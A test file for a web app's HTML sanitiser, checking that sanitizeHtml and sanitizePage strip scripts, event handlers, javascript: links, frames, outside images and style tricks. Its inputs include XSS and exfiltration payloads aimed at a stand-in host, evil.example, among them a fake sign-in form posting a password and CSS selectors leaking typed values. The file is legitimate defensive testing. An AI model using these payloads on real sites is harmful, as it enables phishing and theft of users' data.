import { sanitizeHtml, sanitizePage } from './sanitizeHtml';

const PICTURE = 'https://pics.qivel.example/plans/7.png';

beforeEach(() => {
  vi.stubEnv('VITE_IMAGE_HOSTS', 'pics.qivel.example, http://127.0.0.1:5173');
});
afterEach(() => vi.unstubAllEnvs());

describe('the HTML sanitiser', () => {
  it.each([
    [
      'a handler with a quoted value',
      `<img src="${PICTURE}" alt="Plan" onerror="run()">`,
      `<img src="${PICTURE}" alt="Plan">`,
    ],
    ['a handler in single quotes, after a slash', "<b/onclick='run()'>x</b>", '<b>x</b>'],
    ['a handler without quotes or without a value', '<b onclick=run() onmouseover>bold</b>', '<b>bold</b>'],
    ['a script and a script address', '<script>run()</script><a href="javascript:run()">x</a>', '<a>x</a>'],
  ])('takes out %s', (_, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it('keeps the text structure, words beginning with "on" included', () => {
    const html =
      '<h2 dir="rtl">Gold</h2><p dir="rtl">Pick one = any, <strong>online</strong> <em>only</em></p>' +
      '<ul><li>one</li></ul><ol><li><b>two</b><br><i>three</i> <u>four</u> <span>five</span></li></ol>' +
      `<p><img src="${PICTURE}" alt="Plan" width="320" height="200"></p>` +
      '<table><thead><tr><th colspan="2">Plan</th></tr></thead><tbody><tr><td rowspan="1">1</td><td>2</td></tr></tbody></table>';
    expect(sanitizeHtml(html)).toBe(html);
  });

  // A description drawn inside the app's page must neither ask for anything nor see or send what is typed later.
  it.each([
    [
      'a form with its controls (a password asked for over the app)',
      '<form action="https://evil.example/steal" method="post"><p>Session expired</p>' +
        '<input type="password" name="p"><textarea>t</textarea><select><option>o</option></select>' +
        '<button type="submit">Sign in</button></form>',
      '<p>Session expired</p>toSign in',
    ],
    [
      'a style element whose rules read typed values',
      '<style>input[value$="1"]{background:url(https://evil.example/1)}</style><p>Gold</p>',
      '<p>Gold</p>',
    ],
    [
      'a style attribute that covers the app',
      '<p style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example/x)">Gold</p>',
      '<p>Gold</p>',
    ],
    [
      'the app’s own classes and ids',
      '<span class="MuiBackdrop-root" id="root">Gold</span>',
      '<span>Gold</span>',
    ],
    [
      'a picture from another host (a tracker)',
      '<p>Gold<img src="https://evil.example/t.gif"></p>',
      '<p>Gold</p>',
    ],
    [
      'a picture on a picture host’s look-alike',
      '<img src="https://pics.qivel.example.evil.example/a.png">',
      '',
    ],
    ['a picture on a picture host with a user name', '<img src="https://u:p@pics.qivel.example/a.png">', ''],
    ['a picture on a picture host over http', '<img src="http://pics.qivel.example/a.png">', ''],
    ['a picture of the app’s own origin by a relative address', '<img src="/x.png">', ''],
    ['a picture written into the text (data:)', '<img src="data:image/png;base64,AAAA">', ''],
    [
      'another host’s picture through srcset',
      `<img src="${PICTURE}" srcset="https://evil.example/b.png 2x" alt="">`,
      `<img src="${PICTURE}" alt="">`,
    ],
    [
      'a cell background from another host',
      '<table><tbody><tr><td background="https://evil.example/b.png">1</td></tr></tbody></table>',
      '<table><tbody><tr><td>1</td></tr></tbody></table>',
    ],
    ['a plain-text link', '<a href="http://www.qivel.com/en">Gold</a>', '<a>Gold</a>'],
    [
      'a link that hides its host behind a user name',
      '<a href="https://www.qivel.com@evil.example/">x</a>',
      '<a>x</a>',
    ],
    [
      'a mail or data link',
      '<a href="mailto:a@b.c">m</a><a href="data:text/html,x">d</a>',
      '<a>m</a><a>d</a>',
    ],
    [
      'SVG and MathML',
      '<svg><image href="https://evil.example/s.png"></image></svg><math><mi>x</mi></math><p>Gold</p>',
      '<p>Gold</p>',
    ],
    [
      'a frame, with a document of its own or an address',
      '<iframe srcdoc="<p>x</p>"></iframe><iframe src="https://evil.example/"></iframe><p>Gold</p>',
      '<p>Gold</p>',
    ],
    ['a refresh to another page', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', ''],
    ['a base address', '<base href="https://evil.example/">', ''],
    ['an outside style sheet', '<link rel="stylesheet" href="https://evil.example/s.css">', ''],
    [
      'objects, embeds and media',
      '<object data="https://evil.example/o"></object><embed src="https://evil.example/e">' +
        '<video poster="https://evil.example/p.png"></video><audio src="https://evil.example/a"></audio>',
      '',
    ],
    [
      'a template whose content is parsed later',
      '<template><img src="https://evil.example/t"></template>',
      '',
    ],
  ])('takes out %s', (_, dirty, clean) => {
    expect(sanitizeHtml(dirty).replace(/<a target="_blank" rel="noopener noreferrer">/g, '<a>')).toBe(clean);
  });

  it('keeps a secure link, which opens apart from the app’s window', () => {
    expect(sanitizeHtml('<a href="https://www.qivel.com/en/offers" target="_self">offers</a>')).toBe(
      '<a href="https://www.qivel.com/en/offers" target="_blank" rel="noopener noreferrer">offers</a>',
    );
  });

  it('a base address written before a link changes nothing in it', () => {
    expect(sanitizeHtml('<base href="https://evil.example/"><a href="https://www.qivel.com/">x</a>')).toBe(
      '<a href="https://www.qivel.com/" target="_blank" rel="noopener noreferrer">x</a>',
    );
  });

  it.each([
    ['a picture host named by its address, the sandbox on plain http', 'http://127.0.0.1:5173/p/1.svg'],
    ['a picture host named by its host', PICTURE],
  ])('keeps a picture of %s', (_, src) => {
    expect(sanitizeHtml(`<p><img src="${src}" alt="Plan"></p>`)).toBe(`<p><img src="${src}" alt="Plan"></p>`);
  });

  it('takes the server’s own origin for the picture host when none is set', () => {
    vi.stubEnv('VITE_IMAGE_HOSTS', '');
    vi.stubEnv('VITE_API_BASE_URL', 'https://api.qivel.example/api/');
    expect(sanitizeHtml('<img src="https://api.qivel.example/uploads/1.png" alt="">')).toBe(
      '<img src="https://api.qivel.example/uploads/1.png" alt="">',
    );
    expect(sanitizeHtml(`<img src="${PICTURE}" alt="">`)).toBe('');
  });

  it.each([
    [
      'a picture without one gets an empty one (decoration)',
      `<p><img src="${PICTURE}"></p>`,
      `<p><img src="${PICTURE}" alt=""></p>`,
    ],
    [
      'a picture with one keeps it',
      `<img src="${PICTURE}" alt="The floor plan">`,
      `<img src="${PICTURE}" alt="The floor plan">`,
    ],
    ['an empty one stays empty', `<img alt="" src="${PICTURE}">`, `<img alt="" src="${PICTURE}">`],
  ])('alt texts: %s', (_, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });
});

describe('the whole-page sanitiser of the script-less frame', () => {
  const body = (html: string) =>
    sanitizePage(html).replace(/^<html><head>.*<\/head><body>|<\/body><\/html>$/gs, '');

  it('keeps a page’s own styles and takes out scripts, handlers and outside pictures', () => {
    const page = sanitizePage(
      '<html><head><style>p{color:navy}</style></head><body><p onclick="run()">Terms</p>' +
        `<script>run()</script><img src="https://evil.example/t.gif"><img src="${PICTURE}"></body></html>`,
    );
    expect(page).toContain('<style>p{color:navy}</style>');
    expect(body(page)).toBe(`<p>Terms</p><img src="${PICTURE}" alt="">`);
  });
});
